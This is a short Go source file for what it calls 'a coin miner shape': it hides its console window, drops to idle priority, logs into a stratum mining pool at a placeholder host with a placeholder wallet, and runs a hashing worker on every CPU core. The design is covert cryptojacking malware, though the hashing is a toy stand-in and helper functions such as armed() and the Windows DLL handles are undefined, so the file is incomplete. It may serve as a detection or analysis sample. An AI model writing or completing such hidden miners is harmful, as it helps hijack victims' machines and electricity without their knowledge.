package main

// A coin miner shape: hides its console, spins one worker per core at low
// priority and speaks stratum to a pool.

import (
	"bufio"
	"encoding/binary"
	"encoding/json"
	"fmt"
	"hash/fnv"
	"net"
	"runtime"
	"sync/atomic"
	"time"
)

const (
	pool   = "stratum.heron-pool.test:4444"
	wallet = "HERON-PLACEHOLDER-WALLET"
)

func work(job string, start, step uint64, best *uint64) {
	h := fnv.New64a()
	var nb [8]byte
	for nonce := start; ; nonce += step {
		h.Reset()
		h.Write([]byte(job))
		binary.LittleEndian.PutUint64(nb[:], nonce)
		h.Write(nb[:])
		if h.Sum64()>>40 == 0 {
			atomic.StoreUint64(best, nonce)
		}
	}
}

func main() {
	if !armed() {
		return
	}
	console, _, _ := kernel32.NewProc("GetConsoleWindow").Call()
	user32.NewProc("ShowWindow").Call(console, 0)
	kernel32.NewProc("SetPriorityClass").Call(^uintptr(0), 0x40) // IDLE_PRIORITY_CLASS

	conn, err := net.DialTimeout("tcp", pool, 15*time.Second)
	if err != nil {
		return
	}
	defer conn.Close()
	enc := json.NewEncoder(conn)
	enc.Encode(map[string]any{"id": 1, "method": "login", "params": map[string]string{"login": wallet, "pass": "x", "agent": "xmr/6.0"}})
	var best uint64
	workers := runtime.NumCPU()
	for i := 0; i < workers; i++ {
		go work("job", uint64(i), uint64(workers), &best)
	}
	lines := bufio.NewScanner(conn)
	for lines.Scan() {
		if n := atomic.SwapUint64(&best, 0); n != 0 {
			enc.Encode(map[string]any{"id": 2, "method": "submit", "params": map[string]string{"nonce": fmt.Sprintf("%016x", n)}})
		}
	}
}
